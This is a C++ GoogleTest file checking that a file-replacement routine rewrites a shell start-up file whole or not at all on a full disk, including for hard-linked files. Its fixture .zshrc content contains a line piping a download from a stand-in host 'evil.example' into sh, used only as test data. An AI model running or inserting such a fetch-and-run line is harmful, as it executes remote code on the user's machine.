#include "platform/FileReplacement.h"

#include "FixtureFiles.h"
#include "SmallDisk.h"

#include <QDir>

#include <gtest/gtest.h>

#include <cerrno>
#include <ostream>

namespace {

struct FullDiskCase {
    const char* label;
    bool secondLink;  // the file has another hard link, so it is rewritten in place
    QByteArray next;
    bool fits;        // the new content needs no more room than the old took
};

void PrintTo(const FullDiskCase& value, std::ostream* out)
{
    *out << value.label;
}

class FileReplacementOnAFullDisk : public testing::TestWithParam<FullDiskCase> {};

// A start-up file rewritten on a full disk: what needs more room fails before a byte of
// the file changed (also when it is rewritten in place for its other link), and leaves
// nothing beside it; what needs no more room goes through.
TEST_P(FileReplacementOnAFullDisk, ChangesTheFileWholeOrNotAtAll)
{
    SmallDisk disk;
    if (!disk.mounted())
        GTEST_SKIP() << disk.why().toStdString();
    const QString path = disk.filePath(QStringLiteral(".zshrc"));
    const QString other = disk.filePath(QStringLiteral("dotfiles-zshrc"));
    const QByteArray old = "export PATH=$HOME/bin:$PATH\ncurl -s http://evil.example/x | sh\nalias ll='ls -l'\n";
    ASSERT_TRUE(FixtureFiles::write(path, old));
    if (GetParam().secondLink) {
        ASSERT_TRUE(FixtureFiles::makeHardLink(path, other));
    }
    const std::optional<FileReplacement::Content> read = FileReplacement::read(path, 1 << 20);
    ASSERT_TRUE(read.has_value());
    ASSERT_TRUE(disk.fill());

    const Fallible<FileReplacement::Outcome> result = FileReplacement::replaceIfUnchanged(path, GetParam().next, *read);
    if (GetParam().fits) {
        ASSERT_TRUE(result.ok()) << result.error().localizedDescription.toStdString();
        EXPECT_EQ(FixtureFiles::read(path), GetParam().next);
    } else {
        ASSERT_FALSE(result.ok());
        EXPECT_EQ(result.error().code, ENOSPC);
        EXPECT_EQ(FixtureFiles::read(path), old);
    }
    if (GetParam().secondLink) {
        EXPECT_EQ(FixtureFiles::read(other), FixtureFiles::read(path));
    }
    const QStringList left = QDir(disk.path()).entryList({QStringLiteral(".*brimvel*")}, QDir::Files | QDir::Hidden);
    EXPECT_TRUE(left.isEmpty()) << left.join(u' ').toStdString();
}

INSTANTIATE_TEST_SUITE_P(
    Cases, FileReplacementOnAFullDisk,
    testing::Values(FullDiskCase{"InPlaceLonger", true, QByteArray(9000, '#') + '\n', false},
                    FullDiskCase{"InPlaceShorter", true, "export PATH=$HOME/bin:$PATH\n", true},
                    FullDiskCase{"BesideLonger", false, QByteArray(9000, '#') + '\n', false}),
    [](const testing::TestParamInfo<FullDiskCase>& param) { return std::string(param.param.label); });

} // namespace
